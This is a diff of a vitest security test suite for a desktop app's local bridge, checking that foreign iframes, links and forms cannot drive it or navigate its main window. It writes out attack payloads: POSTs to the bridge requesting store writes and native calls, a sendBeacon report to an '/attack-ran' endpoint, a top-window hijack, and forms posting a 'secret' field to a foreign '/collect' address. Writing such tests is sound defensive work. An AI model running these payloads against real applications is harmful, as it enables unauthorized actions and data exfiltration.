@@ -1,9 +1,11 @@
-// Foreign documents inside the real window cannot drive the bridge. From a data: iframe, a
-// sandboxed srcdoc iframe and an http iframe on loopback, a no-cors POST to the bridge (which can
-// carry no key header) asks for a store write, a system-opener call and a native request, and a
-// cors POST with a guessed key needs a preflight the host refuses; none of it reaches a service.
-// Window main itself cannot be navigated to a foreign page: the address goes to the system
-// browser and the app's page stays. The app's own page keeps working throughout.
+// Foreign documents inside the real window cannot drive the bridge. A data: iframe, a sandboxed
+// srcdoc iframe and an http iframe on loopback carry an attack (a no-cors POST to the bridge asking
+// for a store write, a system-opener call and a native request, a cors POST with a guessed key, and
+// a hand-over question set into the top window's address); the page's policy lets none of these
+// frames load or run, and none of it reaches a service or moves the window. Window main itself is
+// never navigated to a foreign page: the navigation is decided before its request leaves, a web
+// address goes to the system browser, a form is sent nowhere, and the app's page stays. The app's
+// own page keeps working throughout.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { eventually, loadShellModule, startDesktop, type Desktop } from './harness';
 import { startLoopback, type Loopback } from './loopback';
@@ -35,6 +37,7 @@ function attackScript(origin: string, storeRid: number): string {
   }).then((r) => 'answered ' + r.status, () => 'failed');
   if (window.parent !== window) window.parent.postMessage({ velmoraAttack: report }, '*');
   else navigator.sendBeacon('${origin}/attack-ran', JSON.stringify(report));
+  try { window.top.location.href = 'velmora://localhost/index.html#/?q=' + encodeURIComponent('sent by a frame'); } catch {}
 })();`;
 }
 
@@ -84,8 +87,9 @@ describe('a foreign frame in the app page', () => {
       name: 'an http iframe on loopback',
       place: `f.src = args[1] + '/frame.html';`,
     },
-  ])('$name holds no bridge and cannot reach a service', async ({ place }) => {
+  ])('$name is not loaded: nothing of it runs, reaches a service or moves the window', async ({ place }) => {
     const before = await page<number>('return window.__velmoraAttacks.length');
+    const address = await page<string>('return location.href');
     await page(
       `const f = document.createElement('iframe');
        f.className = 'velmora-attack-frame';
@@ -94,20 +98,16 @@ describe('a foreign frame in the app page', () => {
       attackPage(loop.origin, rid),
       loop.origin,
     );
-    const reports = await eventually(
-      () => page<Record<string, string>[]>('return window.__velmoraAttacks'),
-      (all) => all.length > before,
-    );
-    const report = reports[before];
-    expect(report.bridge).toBe('undefined undefined');
-    // The preflight for the key header is refused, so the cors call never gets an answer.
-    expect(report.cors).toBe('failed');
+    await new Promise((r) => setTimeout(r, 1500));
+    expect(await page<number>('return window.__velmoraAttacks.length')).toBe(before);
+    expect(await page<string>('return location.href')).toBe(address);
+    expect(loop.seen).not.toContain('GET /frame.html');
     await expectNothingReachedAService();
   });
 });
 
 describe('window main', () => {
-  it('is not navigated to a foreign page: the address goes to the system browser and the page stays', async () => {
+  it('is not navigated to a foreign page: the address goes to the system browser unrequested and the page stays', async () => {
     const target = `${loop.origin}/attack.html?from=location`;
     await page(`window.__velmoraStayed = 'yes'; location.href = args[0];`, target);
     await eventually(() => desktop.opened(), (urls) => urls.includes(target));
@@ -115,7 +115,8 @@ describe('window main', () => {
     await eventually(() => page<string>(`return document.readyState + ' ' + location.href + ' ' + window.__velmoraStayed`), (state) =>
       /^complete velmora:\/\/localhost\/\S* yes$/.test(state),
     );
-    expect(loop.seen).toContain('GET /attack.html');
+    // Decided before the request left: the foreign host never heard of it.
+    expect(loop.seen).not.toContain('GET /attack.html');
     expect(loop.seen).not.toContain('POST /attack-ran');
     await expectNothingReachedAService();
   });
@@ -126,18 +127,27 @@ describe('window main', () => {
       from: 'link',
       go: `const a = document.createElement('a'); a.href = args[0] + '?from=link'; document.body.appendChild(a); a.click();`,
     },
-    {
-      name: 'a form sent to a foreign address',
-      from: 'form',
-      go: `const f = document.createElement('form'); f.method = 'GET'; f.action = args[0];
-           f.innerHTML = '<input type="hidden" name="from" value="form">'; document.body.appendChild(f); f.submit();`,
-    },
   ])('$name leaves window main on its page too', async ({ from, go }) => {
     const target = `${loop.origin}/attack.html?from=${from}`;
     await page(`window.__velmoraStayed = 'yes'; ${go}`, `${loop.origin}/attack.html`);
     await eventually(() => desktop.opened(), (urls) => urls.includes(target));
     await eventually(() => page<string>(`return location.protocol + ' ' + window.__velmoraStayed`), (state) => state === 'velmora: yes');
+    expect(loop.seen).not.toContain('GET /attack.html');
     expect(loop.seen).not.toContain('POST /attack-ran');
+  });
+
+  it.each(['GET', 'POST'])('a form sent to a foreign address by %s is sent nowhere', async (method) => {
+    const opened = desktop.opened().length;
+    await page(
+      `window.__velmoraStayed = 'yes'; const f = document.createElement('form'); f.method = args[1]; f.action = args[0];
+       f.innerHTML = '<input type="hidden" name="secret" value="from-form">'; document.body.appendChild(f); f.submit();`,
+      `${loop.origin}/collect`,
+      method,
+    );
+    await new Promise((r) => setTimeout(r, 1000));
+    expect(await page<string>(`return location.protocol + ' ' + window.__velmoraStayed`)).toBe('velmora: yes');
+    expect(loop.seen.filter((line) => line.includes('/collect'))).toEqual([]);
+    expect(desktop.opened().length).toBe(opened);
   });
 });
 
